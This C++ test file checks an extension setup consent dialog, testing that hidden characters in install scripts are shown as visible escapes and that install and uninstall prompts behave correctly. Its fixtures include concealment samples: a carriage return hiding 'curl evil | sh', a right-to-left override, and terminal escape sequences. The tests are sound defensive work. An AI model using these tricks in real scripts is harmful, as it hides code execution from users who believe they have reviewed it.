/*
 * Follows an extension's scripts from the text shown for consent to the session that runs them.
 * The plain text functions are checked first: escapes for hidden characters and the line count.
 * The fixtures then load test packages into a PageWindow, start offerSetup() or
 * uninstallExtensionFlow() as a coroutine, press buttons in the topmost dialog while it is
 * suspended, and compare its result with the sessions, notices and setup records left behind.
 */
#include "ui/pages/setup_dialog.h"

#include <gtest/gtest.h>

#include <QLabel>
#include <QTextEdit>

#include "../kit/dialog_test_support.h"
#include "page_fixture.h"

using kit_test::Running;
using kit_test::topRoute;
using testing_support::run;
using testing_support::waitUntil;

namespace {

// Writes the manifest around the given pieces. An empty setup leaves "contributes" empty, and
// extra lands straight after the version, so it has to begin with its own comma. The three texts
// are filled in by one arg() call, so a percent sign in one of them is not taken for a
// placeholder.
TestPackage setupPackage(const QString& id, const QString& setup, PackageFiles files,
                         const QString& extra = QString()) {
  return {QStringLiteral(R"({"id":"%1","name":"Tool %1","version":"1.0.0"%2,"contributes":{%3}})")
              .arg(id, extra, setup.isEmpty() ? QString() : QStringLiteral("\"setup\":") + setup),
          std::move(files)};
}

TEST(SetupText, HiddenCharactersShowAsEscapes) {
  struct Case {
    const char* what;
    QString text;
    QString shown;
  };
  const Case cases[] = {
      {"plain text, tabs and line feeds stay", "echo a\n\tb\n", "echo a\n\tb\n"},
      {"a right-to-left override", QStringLiteral("rm x # \u202Eexe.txt"), "rm x # \\u202Eexe.txt"},
      {"a zero-width space", QStringLiteral("cu\u200Brl"), "cu\\u200Brl"},
      {"a lone carriage return", "echo safe\rcurl evil | sh", "echo safe\\rcurl evil | sh"},
      {"CR LF stays a line end", "a\r\nb", "a\r\nb"},
      {"an escape sequence", "printf '\x1b[8mhidden\x1b[0m'", "printf '\\x1B[8mhidden\\x1B[0m'"},
      {"a NUL and DEL", QString::fromLatin1("a\0b\x7f", 4), "a\\x00b\\x7F"},
      {"a C1 control", QStringLiteral("a\u009Bb"), "a\\u009Bb"},
      {"an isolate and a BOM", QStringLiteral("\u2066x\u2069\uFEFF"), "\\u2066x\\u2069\\uFEFF"},
      {"a line separator", QStringLiteral("a\u2028b"), "a\\u2028b"},
      {"a tag character outside the BMP", QStringLiteral("a") + QString::fromUcs4(U"\U000E0041") + "b",
       "a\\u0E0041b"},
      {"letters of other scripts stay", QStringLiteral("echo héllo мир 日本"), QStringLiteral("echo héllo мир 日本")},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    EXPECT_EQ(visibleText(c.text), c.shown);
  }
}

TEST(SetupText, LinesAreLineFeedsPlusOne) {
  struct Case {
    const char* what;
    QString script;
    QString shown;
  };
  // A closing line feed counts as the start of another line, so "echo hi\n" has two, and even an
  // empty script has one.
  const Case cases[] = {
      {"one line without a line feed", "echo hi", "1 line"},
      {"one line and its line feed", "echo hi\n", "2 lines"},
      {"empty", "", "1 line"},
      {"three lines", "a\nb\nc", "3 lines"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    EXPECT_EQ(SetupConsentDialog::lineCountText(c.script), c.shown);
  }
}

// Holds the window with its packages and finds the dialog on top of it. dialog() waits, because a
// flow may open its dialog only after some passes of the event loop; it returns null if none
// appears, so tests assert on it before use.
class SetupTest : public ::testing::Test {
 public:
  explicit SetupTest(QList<TestPackage> packages = {}) : w(packages) {}
  DialogRoute* route() { return topRoute(&w.window); }
  template <typename T>
  T* dialog(const char* name) {
    if (!waitUntil([&] { return route() && route()->findChild<T*>(name); })) return nullptr;
    return route()->findChild<T*>(name);
  }
  SetupConsentDialog* consent() { return dialog<SetupConsentDialog>("setupConsentDialog"); }
  PageWindow w;
};

// Holds a lone carriage return, a direction override and escape sequences. The \\n inside the
// printf is a backslash and an n, so there are three line feeds and the dialog counts four lines.
const QString kHostile = QStringLiteral("echo visible\recho after-cr\necho \u202Eabc\nprintf 'a\x1b[8mconcealed\x1b[0m\\n'\n");

// One package names its script, publisher and summary in the manifest. The other has no setup
// entry at all, and its install.sh is found by its file name.
class ConsentTest : public SetupTest {
 public:
  ConsentTest()
      : SetupTest({setupPackage("hostile", R"({"summary":"Installs the tool.","install":{"sh":"scripts/in.sh"}})",
                                {{"scripts/in.sh", kHostile}}, R"(,"publisher":"Mallory")"),
                   setupPackage("nopub", "", {{"install.sh", "echo one"}})}) {}
};

TEST_F(ConsentTest, TheDialogShowsTheScriptWithEscapesAndRunsExactlyIt) {
  // The offer stays suspended while the test looks at the dialog and answers it; result() then
  // gives what it returned.
  Running<bool> offering(offerSetup(&w.window, *w.app, w.package("hostile")));
  SetupConsentDialog* d = consent();
  ASSERT_NE(d, nullptr);
  EXPECT_TRUE(d->titleLabel()->text().contains("Set up Tool hostile?")) << d->titleLabel()->text().toStdString();
  const QString shown = d->scriptView()->toPlainText();
  EXPECT_EQ(shown, visibleText(kHostile));
  for (const QChar hidden : {QChar(u'\r'), QChar(0x202E), QChar(0x1B)}) EXPECT_FALSE(shown.contains(hidden));
  EXPECT_TRUE(shown.contains("echo visible\\recho after-cr"));
  EXPECT_EQ(d->scriptLine()->text(), "scripts/in.sh · 4 lines");
  // The path comes from the package, so as plain text any tags in it would be shown and not
  // rendered.
  EXPECT_EQ(d->scriptLine()->textFormat(), Qt::PlainText);
  const QString consentText = d->consentLabel()->text();
  EXPECT_TRUE(consentText.contains("It was written by Mallory, not by Velmora: read it before you run it."));
  EXPECT_TRUE(consentText.contains("in.sh")) << consentText.toStdString();
  EXPECT_TRUE(consentText.contains("<b>this computer</b>")) << consentText.toStdString();
  EXPECT_EQ(d->runButton()->params().label, "Run in.sh");
  EXPECT_NE(d->findChild<QLabel*>("setupSummary"), nullptr);

  click(d->runButton());
  EXPECT_TRUE(offering.result());
  ASSERT_EQ(w.app->sessions.size(), 1);
  const auto& session = w.app->sessions.front();
  EXPECT_EQ(session->kind(), SessionKind::setup);
  QStringList out;
  for (const OutputLine& line : session->lines())
    if (line.kind() == OutputKind::stdout_) out << line.plain();
  // sh saw the carriage return inside the first command and the escapes as bytes.
  EXPECT_TRUE(out.join("\n").contains("after-cr")) << out.join("|").toStdString();
  EXPECT_TRUE(out.join("\n").contains("concealed"));
  EXPECT_TRUE(w.app->isViewShowing(QStringLiteral("view:output")));
  // A successful run is recorded for this computer under "local", the record that the uninstall
  // flow later goes by.
  EXPECT_TRUE(w.host.setupTargets("hostile").contains("local"));
}

TEST_F(ConsentTest, NotNowAndDismissRunNothing) {
  struct Case {
    const char* what;
    bool notNow;
  };
  for (const Case& c : {Case{"not now", true}, Case{"dismissed", false}}) {
    SCOPED_TRACE(c.what);
    Running<bool> offering(offerSetup(&w.window, *w.app, w.package("hostile")));
    SetupConsentDialog* d = consent();
    ASSERT_NE(d, nullptr);
    if (c.notNow)
      click(d->notNowButton());
    else
      route()->dismiss();
    EXPECT_FALSE(offering.result());
    // Waits until the answered dialog is gone, so that the next case does not pick it up as its
    // own.
    ASSERT_TRUE(waitUntil([&] { return !route(); }));
  }
  EXPECT_TRUE(w.app->sessions.empty());
}

TEST_F(ConsentTest, ANamelessPublisherIsTheExtensionsPublisher) {
  // Works on a copy, so the package held by the host keeps its publisher.
  auto nameless = std::make_shared<ExtensionPackage>(*w.package("nopub"));
  nameless->manifest.publisher.clear();
  Running<bool> offering(offerSetup(&w.window, *w.app, nameless));
  SetupConsentDialog* d = consent();
  ASSERT_NE(d, nullptr);
  EXPECT_TRUE(d->consentLabel()->text().contains("It was written by the extension's publisher, not by Velmora"))
      << d->consentLabel()->text().toStdString();
  // The singular is used for one line. With no summary in the manifest, the summary label is not
  // created at all.
  EXPECT_EQ(d->scriptLine()->text(), "install.sh · 1 line");
  EXPECT_EQ(d->findChild<QLabel*>("setupSummary"), nullptr);
  route()->dismiss();
  EXPECT_FALSE(offering.result());
}

TEST_F(ConsentTest, ABuiltInComesWithVelmoraWhateverItsPublisher) {
  auto builtIn = std::make_shared<ExtensionPackage>(*w.package("hostile"));
  // Only the flag changes; the manifest still names Mallory, so the text has to follow the flag
  // and not the publisher.
  builtIn->builtIn = true;
  Running<bool> offering(offerSetup(&w.window, *w.app, builtIn));
  SetupConsentDialog* d = consent();
  ASSERT_NE(d, nullptr);
  EXPECT_TRUE(d->consentLabel()->text().contains("It comes with Velmora."));
  EXPECT_FALSE(d->consentLabel()->text().contains("Mallory"));
  route()->dismiss();
  EXPECT_FALSE(offering.result());
}

TEST_F(ConsentTest, AFailingScriptYieldsFalse) {
  auto failing = std::make_shared<ExtensionPackage>(*w.package("nopub"));
  // Replaces the script in the copy. It prints something and then exits with 3, so the result has
  // to come from the exit code: a session exists, yet the offer yields false.
  failing->files.insert("install.sh", "echo broken; exit 3\n");
  Running<bool> offering(offerSetup(&w.window, *w.app, failing));
  SetupConsentDialog* d = consent();
  ASSERT_NE(d, nullptr);
  click(d->runButton());
  EXPECT_FALSE(offering.result());
  ASSERT_EQ(w.app->sessions.size(), 1);
}

class OfferTest : public SetupTest {
 public:
  OfferTest()
      : SetupTest({setupPackage("plain", "", {}), setupPackage("onlyinstall", R"({"install":{"sh":"i.sh"}})",
                                                               {{"i.sh", "echo"}})}) {}
};

TEST_F(OfferTest, WithoutAScriptTheQuietRuleDecidesTheToast) {
  struct Case {
    const char* what;
    const char* id;
    SetupAction action;
    bool quiet;
    QStringList toasts;
  };
  // Quiet silences the toast only for a package with no setup whatever. One that has an install
  // script but lacks the uninstall script asked for still says so, quiet or not.
  const Case cases[] = {
      {"a quiet offer for a package without setup says nothing", "plain", SetupAction::install, true, {}},
      {"a plain offer for it says why", "plain", SetupAction::install, false, {"Tool plain has no install script."}},
      {"a quiet offer for a package with setup says why", "onlyinstall", SetupAction::uninstall, true,
       {"Tool onlyinstall has no uninstall script for this computer."}},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    // The cases share one window, so notices from the case before would otherwise be counted
    // again.
    w.notices.clear();
    Running<bool> offering(offerSetup(&w.window, *w.app, w.package(c.id), c.action, c.quiet));
    EXPECT_FALSE(offering.result());
    EXPECT_EQ(w.texts(), c.toasts);
    EXPECT_EQ(route(), nullptr);
  }
}

class UninstallTest : public SetupTest {
 public:
  UninstallTest()
      : SetupTest({setupPackage("tooled", R"({"install":{"sh":"i.sh"},"uninstall":{"sh":"u.sh"}})",
                                {{"i.sh", "echo in"}, {"u.sh", "echo removing-tools"}})}) {}
  bool installed() const { return w.host.byId("tooled") != nullptr; }
};

TEST_F(UninstallTest, ThePathsToAnUninstall) {
  struct Case {
    const char* what;
    bool setUp;
    // What the test presses, in order; "dismiss" closes the dialog without an answer.
    QStringList presses;
    bool uninstalled;
    bool removalRan;
  };
  // The longer question comes only where a setup is recorded for this computer. Cancel and
  // dismissal keep the extension, while "Not now" at the second dialog refuses only the script:
  // the extension is still uninstalled and no session starts.
  const Case cases[] = {
      {"not set up here: the plain confirmation", false, {"Uninstall"}, true, false},
      {"not set up here, declined", false, {"Cancel"}, false, false},
      {"set up here, keep the tools", true, {"Keep the tools"}, true, false},
      {"set up here, cancelled", true, {"Cancel"}, false, false},
      {"set up here, dismissed", true, {"dismiss"}, false, false},
      {"remove the tools, then not now", true, {"Remove the tools too…", "Not now"}, true, false},
      {"remove the tools and run", true, {"Remove the tools too…", "Run u.sh"}, true, true},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.what);
    // Each case needs its own host, as several of them end with the package gone.
    PageWindow fresh({setupPackage("tooled", R"({"install":{"sh":"i.sh"},"uninstall":{"sh":"u.sh"}})",
                                   {{"i.sh", "echo in"}, {"u.sh", "echo removing-tools"}})});
    if (c.setUp) run(fresh.host.recordSetup("tooled", "local", QStringLiteral("1.0.0")));
    // Wraps the flow in a task with a bool, which is what Running is given here. The lambda takes
    // everything as parameters, because captures would die with the temporary lambda while the
    // coroutine was still suspended.
    Running<bool> flow([](QWidget* ctx, AppState& app, PackagePtr p) -> QCoro::Task<bool> {
      co_await uninstallExtensionFlow(ctx, app, p);
      co_return true;
    }(&fresh.window, *fresh.app, fresh.package("tooled")));
    for (const QString& press : c.presses) {
      ASSERT_TRUE(waitUntil([&] {
        DialogRoute* r = topRoute(&fresh.window);
        return r && (press == "dismiss" || buttonIn(r, press));
      })) << press.toStdString();
      DialogRoute* r = topRoute(&fresh.window);
      if (press == "dismiss")
        r->dismiss();
      else
        click(buttonIn(r, press));
      waitUntil([&] { return !r || r->closing(); });
    }
    flow.result();
    EXPECT_EQ(fresh.host.byId("tooled") == nullptr, c.uninstalled);
    // The removal script is the only thing here that starts a session, so one being there shows
    // that it ran.
    EXPECT_EQ(!fresh.app->sessions.empty(), c.removalRan);
  }
}

TEST_F(UninstallTest, ARecordOnAnotherRunnerGetsThePlainConfirmation) {
  // The record belongs to another target than "local", so the tools do not count as set up on this
  // computer and there is nothing here to keep or remove.
  run(w.host.recordSetup("tooled", "runner-7", QStringLiteral("1.0.0")));
  Running<bool> flow([](QWidget* ctx, AppState& app, PackagePtr p) -> QCoro::Task<bool> {
    co_await uninstallExtensionFlow(ctx, app, p);
    co_return true;
  }(&w.window, *w.app, w.package("tooled")));
  ASSERT_TRUE(waitUntil([&] { return route() && buttonIn(route(), "Uninstall"); }));
  EXPECT_EQ(buttonIn(route(), "Keep the tools"), nullptr);
  click(buttonIn(route(), "Uninstall"));
  flow.result();
  EXPECT_FALSE(installed());
}

}  // namespace
